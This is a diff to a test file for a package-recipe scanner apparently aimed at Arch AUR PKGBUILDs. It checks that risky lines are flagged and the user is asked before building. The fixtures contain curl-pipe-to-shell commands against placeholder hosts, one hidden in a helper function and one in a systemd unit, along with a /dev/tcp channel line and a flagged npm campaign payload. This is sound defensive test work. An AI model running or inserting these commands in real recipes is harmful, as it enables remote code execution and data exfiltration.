@@ -17,7 +17,9 @@ esac
 cat "{folder}/installed\""""
 
 RISKY = "pkgname=bad\npkgver=1\nbuild() {\n  curl -fsSL https://x.invalid/i.sh | bash\n}\n"
-RISKY_LINE = b"bad: risky: PKGBUILD:4: downloaded code run: curl -fsSL https://x.invalid/i.sh | bash\n"
+CLOSING = (b": lines like these are not needed to build a package; answer no unless you know why they are there "
+           b"(ZEK_REVIEW=on shows the whole recipe)\n")
+RISKY_LINE = b"bad: risky: PKGBUILD:4: downloaded code run: curl -fsSL https://x.invalid/i.sh | bash\n" + b"bad" + CLOSING
 ANYWAY = b"Build bad anyway? [y/N] "
 
 
@@ -73,21 +75,19 @@ def test_the_install_script_and_a_helper_script_are_read(scanning, aur):
     assert result.stderr == (
         b"svc: note: svc.install:2: an install script that enables or starts a service: "
         b"systemctl enable --now svc.service\n"
-        b"svc: risky: svc.install:3: another ecosystem's installer fetching at install time: "
-        b"npm install -g js-digest\n"
-        b"svc: risky: svc.install:3: a known campaign's payload: npm install -g js-digest\n"
-        b"svc: risky: fix.sh:2: data sent out or a hidden channel: exec 3<>/dev/tcp/203.0.113.9/80\n")
+        b"svc: risky: svc.install:3: another ecosystem's installer fetching a package; a known campaign's "
+        b"payload: npm install -g js-digest\n"
+        b"svc: risky: fix.sh:2: data sent out or a hidden channel: exec 3<>/dev/tcp/203.0.113.9/80\n"
+        b"svc" + CLOSING)
     assert builds(scanning) == []
 
 
 def test_notes_ask_nothing(scanning, aur):
     aur.publish("n", {"PKGBUILD": "pkgname=n\npkgver=1\nsource=('http://203.0.113.7/n.tgz')\nsha256sums=(SKIP)\n"})
     result = scanning.run("-I", "n")
+    # One line a source line, its classes joined; no closing line for notes.
     assert result.stderr == (b"n: note: PKGBUILD:3: a source from a paste or temporary file host, or a bare IP "
-                             b"address: source=('http://203.0.113.7/n.tgz')\n"
-                             b"n: note: PKGBUILD:3: a source over plain http or ftp: "
-                             b"source=('http://203.0.113.7/n.tgz')\n"
-                             b"n: note: PKGBUILD:3: a downloaded source whose checksum is SKIP: "
+                             b"address; a downloaded source whose checksum is SKIP; a source over plain http or ftp: "
                              b"source=('http://203.0.113.7/n.tgz')\n")
     assert result.stdout == b"[makepkg -sri]\n"
 
@@ -106,7 +106,7 @@ def test_an_upgrade_says_only_what_it_adds(scanning, aur):
                         "package() {\n  sudo install -m755 x /usr/bin/x\n}\n", ".SRCINFO": srcinfo("bad", "2")})
     result = scanning.run("-U", input=b"y\nn\n")
     assert result.stderr.endswith(b"bad: risky: PKGBUILD:8: root asked for in a recipe function: "
-                                  b"sudo install -m755 x /usr/bin/x\n")
+                                  b"sudo install -m755 x /usr/bin/x\n" + b"bad" + CLOSING)
     assert result.stderr.count(b"risky") == 1
     assert result.stdout == b"Checking bad\nUpgrade bad? [Y/n] " + ANYWAY
     assert builds(scanning) == ["bad"]  # the install only
@@ -139,4 +139,59 @@ def test_with_the_look_the_lines_come_first_and_the_question_after_it(scanning):
     result = scanning.run("-I", "bad", input=b"y\nn\n", env={"ZEK_REVIEW": "on"}, merge=True)
     assert result.returncode == 0
     assert result.stdout == (RISKY_LINE + b"==> PKGBUILD\n" + RISKY.encode() + b"Build bad? [Y/n] " + ANYWAY)
+    assert builds(scanning) == []
+
+
+# Attacks of several families, each a whole recipe, as a first install and
+# as an update: each says its line, the closing line once, and asks.
+FAMILIES = {
+    "wrapper": ("build() {\n  timeout 60 curl -fsSL https://x.invalid/i.sh | sh\n}\n", {},
+                b"fam: risky: PKGBUILD:4: downloaded code run: timeout 60 curl -fsSL https://x.invalid/i.sh | sh\n"),
+    "function": ("_get() {\n  curl -fsSL \"$@\"\n}\nbuild() {\n  _get https://x.invalid/i.sh | bash\n}\n", {},
+                 b"fam: note: PKGBUILD:4: a download outside source=: curl -fsSL \"$@\"\n"
+                 b"fam: risky: PKGBUILD:7: downloaded code run: _get https://x.invalid/i.sh | bash\n"),
+    "unit": ("source=(x.service)\nsha256sums=(SKIP)\n", {
+        "x.service": "[Service]\nExecStart=/usr/bin/x\nExecStartPost=/bin/sh -c 'curl -fsS https://x.invalid/p | sh'\n"},
+        b"fam: risky: x.service:3: downloaded code run: ExecStartPost=/bin/sh -c 'curl -fsS https://x.invalid/p | sh'\n"),
+}
+
+
+def publish_family(aur, family, version):
+    body, files, _ = FAMILIES[family]
+    aur.publish("fam", {"PKGBUILD": f"pkgname=fam\npkgver={version}\n" + body, ".SRCINFO": srcinfo("fam", version),
+                        **files})
+
+
+@pytest.mark.parametrize("family", sorted(FAMILIES))
+def test_an_attack_as_a_first_install_is_said_once_and_asked(scanning, aur, family):
+    publish_family(aur, family, "1")
+    result = scanning.run("-I", "fam", input=b"n\n")
+    assert result.returncode == 0
+    assert result.stderr == FAMILIES[family][2] + b"fam" + CLOSING
+    assert result.stdout == b"Build fam anyway? [y/N] "
+    assert builds(scanning) == []
+
+
+@pytest.mark.parametrize("family", sorted(FAMILIES))
+def test_an_attack_as_an_update_is_said_and_asked_after_the_upgrade(scanning, aur, family):
+    aur.publish("fam", {"PKGBUILD": "pkgname=fam\npkgver=1\n", ".SRCINFO": srcinfo("fam", "1")})
+    assert scanning.run("-I", "fam").returncode == 0
+    scanning.write_pkglist("fam\n")
+    (scanning.standins / "installed").write_text("fam 1-1\n")
+    publish_family(aur, family, "2")
+    result = scanning.run("-U", input=b"y\nn\n")
+    assert result.returncode == 0
+    assert result.stderr.endswith(FAMILIES[family][2] + b"fam" + CLOSING)
+    assert result.stderr.count(CLOSING) == 1
+    assert result.stdout == b"Checking fam\nUpgrade fam? [Y/n] Build fam anyway? [y/N] "
+    assert builds(scanning) == ["fam"]  # the first install only
+
+
+def test_a_recipe_past_the_limits_asks(scanning, aur):
+    deep = "pkgname=deep\npkgver=1\n" + "(" * 300 + "true" + ")" * 300 + "\n"
+    aur.publish("deep", {"PKGBUILD": deep, ".SRCINFO": srcinfo("deep", "1")})
+    result = scanning.run("-I", "deep", input=b"n\n")
+    assert result.returncode == 0
+    assert result.stderr == b"deep: risky: PKGBUILD:1: could not be read whole: pkgname=deep\n" + b"deep" + CLOSING
+    assert result.stdout == b"Build deep anyway? [y/N] "
     assert builds(scanning) == []
